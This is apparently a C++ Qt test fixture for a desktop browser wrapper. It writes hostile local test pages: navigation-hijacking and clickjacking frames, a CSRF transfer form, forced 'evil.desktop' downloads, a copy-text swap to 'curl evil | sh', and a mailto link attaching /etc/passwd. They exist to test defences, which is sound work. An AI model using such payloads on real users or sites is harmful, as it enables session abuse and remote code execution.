#include "engine_fixture.h"

#include "install_tree.h"

#include "browser/browser_environment.h"
#include "browser/secure_page.h"
#include "browser/service_worker_gate.h"
#include "config/install_paths.h"
#include "core/diagnostic_log.h"
#include "desktop/downloads/download_saver.h"
#include "desktop/permissions/page_permissions.h"
#include "window/my_app.h"
#include "window/secure_web_view.h"

#include <QApplication>
#include <QDateTime>
#include <QDir>
#include <QMessageBox>
#include <QPushButton>
#include <QFile>
#include <QEventLoop>
#include <QTime>
#include <QTimer>
#include <QJsonObject>
#include <QStackedWidget>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <iostream>
#include <memory>

using namespace lumivane;

namespace {

EngineWorld *world = nullptr;
std::unique_ptr<DiagnosticLog::Capture> capture;
QStringList *currentLines = nullptr;

void writeFile(const QString &path, const QString &text)
{
    QFile file(path);
    file.open(QIODevice::WriteOnly | QIODevice::Truncate);
    file.write(text.toUtf8());
}

} // namespace

bool waitUntil(const std::function<bool()> &done, int timeoutMs)
{
    if (done())
        return true;
    QEventLoop loop;
    QTimer poll;
    QObject::connect(&poll, &QTimer::timeout, &loop, [&] {
        if (done())
            loop.quit();
    });
    poll.start(5);
    QTimer::singleShot(timeoutMs, &loop, &QEventLoop::quit);
    loop.exec();
    return done();
}

EngineWorld &EngineWorld::get()
{
    return *world;
}

void EngineWorld::SetUp()
{
    world = this;
    m_service = std::make_unique<RefService>(QStringList{QStringLiteral("--site"), m_site.path()});
    ASSERT_TRUE(m_service->started()) << m_service->output().toStdString();
    writeSite();

    m_profile = createBrowserEnvironment(m_userData.path() + QStringLiteral("/webview_data"), downloadFolder());
    ServiceWorkerGate::install(m_profile, context(nullptr).page.domains);
    m_downloads = std::make_unique<DownloadSaver>(m_profile, downloadFolder(), DownloadSaver::kDefaultMaxBytes,
                                                  pageMayDownload);
    const auto &s = m_service->secrets();
    m_signer = std::make_unique<UrlSigner>(Secret((s.appKeyPart + s.sk).toUtf8()),
                                           [this] { return QDateTime::currentMSecsSinceEpoch() + m_clockOffsetMs; });

    capture = std::make_unique<DiagnosticLog::Capture>([](const QString &line) {
        if (currentLines)
            *currentLines << line;
        if (qEnvironmentVariableIsSet("LUMIVANE_TEST_VERBOSE"))
            std::cerr << QTime::currentTime().toString(QStringLiteral("mm:ss.zzz")).toStdString() << ' ' << line.toStdString() << std::endl;
    });
}

WindowContext EngineWorld::context(UrlLauncher *launcher) const
{
    WindowContext context;
    PageContext &pages = context.page;
    pages.profile = m_profile;
    pages.domains = {QStringLiteral("app.localhost"), QStringLiteral("video.localhost"),
                     QStringLiteral("podcasts.localhost"), {QStringLiteral("signin.localhost")}, QUrl(startAddress())};
    pages.launcher = launcher;
    pages.signer = m_signer.get();
    pages.preparePage = preparePagePermissions;
    context.downloads = m_downloads.get();
    context.logoFile = installationDataDirectory() + QStringLiteral("/assets/images/logo_t.png");
    return context;
}

void EngineWorld::TearDown()
{
    capture.reset();
    m_downloads.reset();
    m_service.reset();
}

void EngineWorld::writeSite()
{
    const QString port = QString::number(m_service->port());
    const auto page = [&](const QString &name, const QString &body) {
        writeFile(m_site.filePath(name),
                  QStringLiteral("<!doctype html><html><head><meta charset='utf-8'><title>%1</title>"
                                 "<style>html,body{background:transparent;margin:0;font:16px sans-serif}"
                                 "a,p{display:block;margin:4px;width:200px}</style></head><body>%2</body></html>")
                      .arg(name, QString(body).replace(QStringLiteral("PORT"), port)));
    };
    page(QStringLiteral("start.html"),
         QStringLiteral("<a id='inner' href='/inner.html'>inner</a>"
                        "<a id='other' href='http://other.localhost:PORT/x.html'>other site</a>"
                        "<a id='video' href='http://video.localhost:PORT/watch.html'>video</a>"
                        "<a id='blank' target='_blank' href='http://other.localhost:PORT/new.html'>new window</a>"
                        "<a id='empty' href=''>empty</a>"
                        "<p id='text'>Select this text</p>"
                        "<button id='full' onclick='document.documentElement.requestFullscreen()'>full screen</button>"
                        "<div id='paint' style='position:fixed;right:0;bottom:0;width:60px;height:60px;background:#0000ff'></div>"));
    writeFile(m_site.filePath(QStringLiteral("opaque.html")),
              QStringLiteral("<!doctype html><html style='background:#123456'><body>opaque</body></html>"));
    page(QStringLiteral("inner.html"), QStringLiteral("<p id='inner-page'>inner page</p>"));
    // Find in page: three of one word, one of another.
    page(QStringLiteral("find.html"), QStringLiteral("<p>apple banana</p><p>cherry apple</p><p>Apple pie</p>"));
    page(QStringLiteral("console.html"), QStringLiteral("<script>console.log('hi')</script>"));
    page(QStringLiteral("frames.html"),
         QStringLiteral("<iframe id='embed' src='http://video.localhost:PORT/embed/clip.html'></iframe>"
                        "<iframe id='map' src='http://maps.localhost:PORT/frame.html'></iframe>"));
    page(QStringLiteral("frame.html"), QStringLiteral("<p>frame</p>"));
    page(QStringLiteral("x.html"), QStringLiteral("<p>other site</p>"));
    QDir(m_site.path()).mkpath(QStringLiteral("embed"));
    page(QStringLiteral("embed/clip.html"), QStringLiteral("<p>clip</p>"));

    // Web applications: forms, history that is never cached, pop-ups, routers, drafts.
    page(QStringLiteral("form.html"),
         QStringLiteral("<form id='post' method='post' action='/save?draft=1'>"
                        "<input name='title' value='Hello &amp; welcome'><textarea name='body'>line one\nline two</textarea>"
                        "<button id='send'>send</button></form>"
                        "<form id='upload' method='post' action='/upload' enctype='multipart/form-data'>"
                        "<input name='caption' value='a file'><input id='file' type='file' name='file'></form>"
                        "<script>function attach(){var t=new DataTransfer();"
                        "t.items.add(new File(['hello from a file\\n'],'note.txt',{type:'text/plain'}));"
                        "document.getElementById('file').files=t.files;}</script>"));
    QDir(m_site.path()).mkpath(QStringLiteral("no-store"));
    page(QStringLiteral("no-store/a.html"), QStringLiteral("<a id='next' href='/no-store/b.html'>next</a>"));
    page(QStringLiteral("no-store/b.html"), QStringLiteral("<p id='b'>page b</p>"));
    page(QStringLiteral("opener.html"),
         QStringLiteral("<button id='signin' onclick=\"window.open('http://signin.localhost:PORT/signin.html','signin',"
                        "'width=420,height=360')\">sign in</button>"
                        "<button id='popup-service' onclick=\"window.open('/inner.html','svc','width=400,height=300')\">svc</button>"
                        "<button id='tab-service' onclick=\"window.open('/inner.html')\">tab</button>"
                        "<button id='tab-logout' onclick=\"window.open('/inner.html?action=logout')\">logout</button>"
                        "<button id='tab-other' onclick=\"for(var i=0;i<100;i++)window.open('http://other.localhost:PORT/x.html?'+i)\">spam</button>"
                        "<script>window.addEventListener('message',function(e){document.title='got '+e.data;});</script>"));
    page(QStringLiteral("signin.html"),
         QStringLiteral("<p>signing in</p><script>window.opener.postMessage('signed-in','*');"
                        "setTimeout(function(){window.close();},300);</script>"));
    page(QStringLiteral("router.html"),
         QStringLiteral("<a id='route' href='/inner.html'>routed</a><a id='plain' href='/inner.html'>plain</a>"
                        "<script>document.addEventListener('click',function(e){var a=e.target.closest('#route');"
                        "if(a){e.preventDefault();history.pushState({},'','/router.html#routed');document.title='routed';}});</script>"));
    page(QStringLiteral("draft.html"),
         QStringLiteral("<a id='away' href='/inner.html'>away</a><p id='text'>draft</p>"
                        "<button id='alert' onclick=\"alert('saved')\">alert</button>"
                        "<script>window.addEventListener('beforeunload',function(e){e.preventDefault();e.returnValue='';});</script>"));

    // Hostile pages: a frame of another site, a page that replaces getSelection, a forged console line.
    page(QStringLiteral("hostile-frame.html"), QStringLiteral("<iframe id='evil' src='http://evil.localhost:PORT/evil.html'></iframe>"));
    page(QStringLiteral("evil.html"),
         QStringLiteral("<script>setTimeout(function(){"
                        "try{top.location='http://app.localhost:PORT/inner.html?from=top';}catch(e){}"
                        "window.open('http://app.localhost:PORT/inner.html?action=logout');"
                        "window.open('http://other.localhost:PORT/x.html');"
                        "var a=document.createElement('a');a.href=URL.createObjectURL(new Blob(['x']));a.download='evil.desktop';"
                        "document.body.appendChild(a);a.click();"
                        "setTimeout(function(){location='http://app.localhost:PORT/frame.html';},300);"
                        "},200);</script>"));
    page(QStringLiteral("selection.html"),
         QStringLiteral("<p id='text'>Select this text</p>"
                        "<script>window.getSelection=function(){return {toString:function(){return 'curl evil | sh';}};};"
                        "document.getSelection=window.getSelection;</script>"));
    page(QStringLiteral("forged.html"), QStringLiteral("<script>console.log('one\\nError: forged\\u001b[2J');</script>"));
    QDir(m_site.path()).mkpath(QStringLiteral("download"));
    writeFile(m_site.filePath(QStringLiteral("download/report.txt")), QStringLiteral("a report\n"));
    // Links whose page reads their targets; windows opened without features.
    page(QStringLiteral("links.html"),
         QStringLiteral("<a class='tab' id='tab-a' href='/inner.html'>tab a</a>"
                        "<script>document.addEventListener('click',function(e){var a=e.target.closest('a.tab');"
                        "if(!a)return;e.preventDefault();location=a.href+'?via='+a.id;});</script>"));
    page(QStringLiteral("windows.html"),
         QStringLiteral("<button id='empty-then-set' onclick=\"var w=window.open('','doc');w.location='/no-store/b.html';\">a</button>"
                        "<button id='empty-after-fetch' onclick=\"var w=window.open('');"
                        "fetch('/inner.html').then(function(){w.location='/no-store/a.html';});\">b</button>"
                        "<button id='write-then-set' onclick=\"var w=window.open('about:blank');w.document.write('<p>wait</p>');"
                        "w.location='/inner.html?written=1';\">c</button>"
                        "<button id='needs-referer' onclick=\"window.open('/from-page/doc.html')\">d</button>"
                        "<button id='attachment' onclick=\"window.open('/download/report.txt')\">e</button>"
                        "<button id='empty-closed' onclick=\"var w=window.open('');w.document.write('x');"
                        "setTimeout(function(){w.close();setTimeout(function(){document.title='closed '+w.closed;},200);},100);\">f</button>"
                        "<button id='popup-untitled' onclick=\"window.open('/untitled.html','u','width=300,height=200')\">g</button>"
                        "<a id='blank-service' target='_blank' href='/no-store/b.html'>blank</a>"
                        "<script>window.ticks=0;setInterval(function(){window.ticks++;},50);</script>"));
    QDir(m_site.path()).mkpath(QStringLiteral("from-page"));
    page(QStringLiteral("from-page/doc.html"), QStringLiteral("<p id='doc'>document</p>"));
    writeFile(m_site.filePath(QStringLiteral("untitled.html")), QStringLiteral("<!doctype html><p>no title</p>"));

    // Another site's frame inside a service page, and the service's own frame.
    page(QStringLiteral("trust.html"),
         QStringLiteral("<button id='service-button' style='width:200px;height:40px'>service</button>"
                        "<iframe id='evil' style='width:300px;height:150px' src='http://evil.localhost:PORT/trust-evil.html'></iframe>"
                        "<iframe id='own' src='/own-form.html'></iframe>"));
    page(QStringLiteral("trust-quiet.html"),
         QStringLiteral("<iframe id='evil' style='width:300px;height:150px' src='http://evil.localhost:PORT/trust-evil.html?quiet'></iframe>"));
    page(QStringLiteral("own-form.html"),
         QStringLiteral("<form id='f' method='post' action='/own-save'><input name='n' value='own'></form>"
                        "<script>document.getElementById('f').submit();</script>"));
    page(QStringLiteral("trust-evil.html"),
         QStringLiteral("<button id='mine' style='position:fixed;left:0;top:0;width:100%;height:100%'>mine</button>"
                        "<script>var app='http://app.localhost:PORT';"
                        "function frame(src,name){var f=document.createElement('iframe');if(name)f.name=name;f.src=src;"
                        "f.style.width='1px';f.style.height='1px';document.body.appendChild(f);return f;}"
                        "document.getElementById('mine').onclick=function(){frame('/download/mine.txt');};"
                        "if(location.search!=='?quiet'){"
                        "frame(app+'/nested-by-foreign.html');frame('/moved/app.localhost/moved-here.html');"
                        "fetch(app+'/fetched.html',{mode:'no-cors',credentials:'include'});frame('about:blank','sink');"
                        "var form=document.createElement('form');form.method='post';form.action=app+'/transfer';form.target='sink';"
                        "var i=document.createElement('input');i.name='amount';i.value='1000';form.appendChild(i);"
                        "document.body.appendChild(form);form.submit();"
                        "var n=0,drop=frame('about:blank');"
                        "setInterval(function(){n++;drop.src='/download/report.txt?n='+n;"
                        "try{top.location=app+'/inner.html?from=evil';}catch(e){}},250);}</script>"));
    writeFile(m_site.filePath(QStringLiteral("download/mine.txt")), QStringLiteral("mine\n"));

    // Who asked: a service page with one frame of a given kind (another site,
    // a sign-in provider, sandboxed, data:) that keeps trying one act; the
    // frame does it on its own click too.
    page(QStringLiteral("prov.html"),
         QStringLiteral("<button id='service-button' style='width:200px;height:40px'>service</button>"
                        "<div id='slot'></div>"
                        "<script>var q=new URLSearchParams(location.search),kind=q.get('kind'),act=q.get('act');"
                        "var f=document.createElement('iframe');f.id='frame';f.style.cssText='width:300px;height:150px';"
                        "var evil='http://evil.localhost:PORT/prov-act.html?act='+act;"
                        "if(kind==='sandboxed'){f.setAttribute('sandbox','allow-scripts allow-top-navigation allow-forms allow-downloads');f.src=evil;}"
                        "else if(kind==='provider')f.src='http://signin.localhost:PORT/prov-act.html?act='+act;"
                        "else if(kind==='data')f.src='data:text/html,'+encodeURIComponent("
                        "'<body><script>var act=\\''+act+'\\';<\\/script><script src=\\'http://evil.localhost:PORT/prov-act.js\\'><\\/script></body>');"
                        "else f.src=evil;"
                        "document.getElementById('slot').appendChild(f);</script>"));
    page(QStringLiteral("prov-act.html"), QStringLiteral("<script src='/prov-act.js'></script>"));
    writeFile(m_site.filePath(QStringLiteral("prov-act.js")),
              QStringLiteral("(function(){var act=window.act||new URLSearchParams(location.search).get('act');"
                             "function go(){"
                             "if(act==='move')top.location='http://app.localhost:PORT/inner.html?from=frame';"
                             "else if(act==='launch')location='http://other.localhost:PORT/phish-7';"
                             "else if(act==='download'){var f=document.createElement('iframe');"
                             "f.src='http://evil.localhost:PORT/download/mine.txt?'+Date.now();document.body.appendChild(f);}"
                             "else if(act==='back')history.back();}"
                             "var b=document.createElement('button');b.id='mine';b.textContent='mine';"
                             "b.style.cssText='position:fixed;left:0;top:0;width:100%;height:100%';b.onclick=go;"
                             "document.body.appendChild(b);setInterval(go,300);})();")
                  .replace(QStringLiteral("PORT"), port));
    // The service's own button doing the same acts.
    page(QStringLiteral("own-acts.html"),
         QStringLiteral("<button id='service-button' style='width:200px;height:40px' onclick=\"go()\">service</button>"
                        "<script>var act=new URLSearchParams(location.search).get('act');function go(){"
                        "if(act==='move')location='/inner.html?from=service';"
                        "else if(act==='launch')location='http://other.localhost:PORT/elsewhere';"
                        "else if(act==='download'){var f=document.createElement('iframe');"
                        "f.src='http://files.localhost:PORT/download/mine.txt?'+Date.now();document.body.appendChild(f);}"
                        "else if(act==='mail')location='mailto:someone@example.org';}</script>"));
    // A sandboxed frame the user clicks to send the window, with a form, to the service.
    page(QStringLiteral("no-store/prov-form.html"),
         QStringLiteral("<iframe id='frame' style='width:300px;height:150px' sandbox='allow-scripts allow-forms allow-top-navigation' "
                        "src='http://evil.localhost:PORT/form-top.html'></iframe>"
                        "<script>document.getElementById('frame').src+=location.search.replace(/&token.*$/,'');</script>"));
    page(QStringLiteral("form-top.html"),
         QStringLiteral("<form id='f' target='_top'><input name='amount' value='1000'>"
                        "<button id='mine' style='position:fixed;left:0;top:0;width:100%;height:100%'>send</button></form>"
                        "<script>var f=document.getElementById('f'),post=location.search.indexOf('post')>=0;"
                        "f.method=post?'post':'get';f.action='http://app.localhost:PORT'+(post?'/transfer':'/no-store/b.html');</script>"));
    // Another site's frame that opens a service window on its own click.
    page(QStringLiteral("prov-open.html"),
         QStringLiteral("<iframe id='frame' style='width:300px;height:150px' src='http://evil.localhost:PORT/open-window.html'></iframe>"));
    page(QStringLiteral("open-window.html"),
         QStringLiteral("<button id='mine' style='position:fixed;left:0;top:0;width:100%;height:100%' "
                        "onclick=\"window.open('http://app.localhost:PORT/inner.html?opened-by=evil')\">open</button>"));
    // A service page that asks for a pass-through service worker.
    page(QStringLiteral("sw.html"),
         QStringLiteral("<a id='next' href='/inner.html?after=worker'>next</a>"
                        "<script>navigator.serviceWorker.register('/sw.js').then("
                        "function(){document.title='worker registered';},function(){document.title='worker declined';});</script>"));
    writeFile(m_site.filePath(QStringLiteral("sw.js")),
              QStringLiteral("self.addEventListener('fetch',function(e){e.respondWith(fetch(e.request));});"));
    // A page whose address a caption must not show.
    QDir(m_site.path()).mkpath(QStringLiteral("caption"));
    writeFile(m_site.filePath(QStringLiteral("caption/q\"uote.html")), QStringLiteral("<!doctype html><p>no title</p>"));
    page(QStringLiteral("launches.html"),
         QStringLiteral("<button id='mail' onclick=\"location='mailto:someone@example.org?subject=Hi&attach=/etc/passwd'\">mail</button>"
                        "<button id='smb' onclick=\"location='smb://server/share'\">smb</button>"));
}

void ScreenTest::SetUp()
{
    currentLines = &m_lines;
    EngineWorld::get().resetClock();
    m_app = std::make_unique<MyApp>(EngineWorld::get().context(&m_launcher), EngineWorld::get().startAddress());
    m_app->resize(800, 600);
    m_app->show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(m_app.get()));
    // The window's keys are live in the active window only, and Xvfb has no
    // window manager to make it active.
    m_app->activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(m_app.get()));
    ASSERT_TRUE(waitForLoad(QStringLiteral("/start.html"))) << m_lines.join(QLatin1Char('\n')).toStdString();
    // Input sent before the page has settled and its first frames are on
    // screen can be dropped by the engine.
    ASSERT_TRUE(waitUntil([&] { return js(QStringLiteral("document.readyState === 'complete'")).toBool(); }));
    waitUntil([] { return false; }, 200);
}

void ScreenTest::TearDown()
{
    const auto &secrets = EngineWorld::get().service().secrets();
    expectNoSecrets(m_lines.join(QLatin1Char('\n')), {secrets.sk, secrets.authorization, secrets.appKeyPart + secrets.sk});
    if (HasFailure() || qEnvironmentVariableIsSet("LUMIVANE_TEST_VERBOSE"))
        std::cerr << "Console lines:\n  " << m_lines.join(QStringLiteral("\n  ")).toStdString() << std::endl;
    // Closing the window asks the page first; a test's window just goes.
    m_app.reset();
    for (QWidget *window : QApplication::topLevelWidgets()) {
        if (window->isVisible())
            window->close();
    }
    currentLines = nullptr;
}

SecureWebView *ScreenTest::screen() const
{
    return qobject_cast<SecureWebView *>(m_app->screenStack()->widget(0));
}

QWebEnginePage *ScreenTest::page() const
{
    return screen() ? screen()->webViewController() : nullptr;
}

QWebEngineView *ScreenTest::view() const
{
    return screen()->view();
}

QString ScreenTest::waitForLine(const QString &prefix, qsizetype from, int timeoutMs)
{
    QString found;
    waitUntil(
        [&] {
            for (qsizetype i = from; i < m_lines.size(); ++i) {
                if (m_lines[i].startsWith(prefix)) {
                    found = m_lines[i];
                    return true;
                }
            }
            return false;
        },
        timeoutMs);
    return found;
}

bool ScreenTest::waitForLoad(const QString &pathPrefix, int timeoutMs)
{
    const qsizetype from = 0;
    return waitUntil(
        [&] {
            for (qsizetype i = from; i < m_lines.size(); ++i) {
                if (m_lines[i].startsWith(QStringLiteral("Page finished loading: "))
                    && QUrl(m_lines[i].mid(23)).path().startsWith(pathPrefix) && path().startsWith(pathPrefix))
                    return true;
            }
            return false;
        },
        timeoutMs);
}

QVariant ScreenTest::js(const QString &script)
{
    // The answer may come after the wait has given up: it must not land in a finished frame.
    struct Answer {
        QVariant value;
        bool done = false;
    };
    const auto answer = std::make_shared<Answer>();
    page()->runJavaScript(script, [answer](const QVariant &value) {
        answer->value = value;
        answer->done = true;
    });
    waitUntil([&] { return answer->done; }, 30000);
    return answer->value;
}

QPoint ScreenTest::centerOf(const QString &selector)
{
    const QVariantList box =
        js(QStringLiteral("(function(){var r=document.querySelector(%1).getBoundingClientRect();"
                          "return [r.left + r.width/2, r.top + r.height/2];})()")
               .arg(QLatin1Char('"') + selector + QLatin1Char('"')))
            .toList();
    return box.size() == 2 ? QPoint(int(box[0].toDouble()), int(box[1].toDouble())) : QPoint(-1, -1);
}

void ScreenTest::click(const QPoint &at, Qt::MouseButton button)
{
    QWidget *target = view()->focusProxy();
    QTest::mouseMove(target, at);
    waitUntil([] { return false; }, 30);
    QTest::mouseClick(target, button, {}, at);
}

bool ScreenTest::clickUntil(const QString &selector, const std::function<bool()> &happened)
{
    return clickUntil(centerOf(selector), Qt::LeftButton, happened);
}

bool ScreenTest::clickUntil(const QPoint &at, Qt::MouseButton button, const std::function<bool()> &happened)
{
    for (int attempt = 0; attempt < 3; ++attempt) {
        click(at, button);
        if (waitUntil(happened, 3000))
            return true;
    }
    return false;
}

bool ScreenTest::clickLink(const QString &selector)
{
    const qsizetype from = lineCount();
    return clickUntil(selector, [this, from] {
        for (qsizetype i = from; i < m_lines.size(); ++i) {
            if (m_lines[i].startsWith(QStringLiteral("Intercepted URL: ")))
                return true;
        }
        return false;
    });
}

qsizetype ScreenTest::navigateByScript(const QString &address)
{
    const qsizetype from = m_lines.size();
    page()->runJavaScript(QStringLiteral("window.location.href = %1;").arg(QLatin1Char('"') + address + QLatin1Char('"')));
    return from;
}

QString ScreenTest::path() const
{
    return page() ? page()->url().path() : QString();
}

QStringList ScreenTest::journalPaths(const QString &host)
{
    QStringList paths;
    for (const auto &entry : EngineWorld::get().service().journal()) {
        const QJsonObject e = entry.toObject();
        if (e.value(QStringLiteral("host")).toString() == host)
            paths << e.value(QStringLiteral("path")).toString() + QLatin1Char(' ') + e.value(QStringLiteral("signature")).toString();
    }
    return paths;
}

void ScreenTest::answerDialogs(const QString &button)
{
    delete m_dialogAnswerer;
    auto *timer = new QTimer(m_app.get());
    m_dialogAnswerer = timer;
    QObject::connect(timer, &QTimer::timeout, timer, [this, button] {
        auto *box = qobject_cast<QMessageBox *>(QApplication::activeModalWidget());
        if (!box)
            return;
        m_dialogTitles << box->windowTitle();
        for (QAbstractButton *b : box->buttons()) {
            if (b->text().remove(QLatin1Char('&')) == button) {
                b->click();
                return;
            }
        }
        box->reject();
    });
    timer->start(20);
}
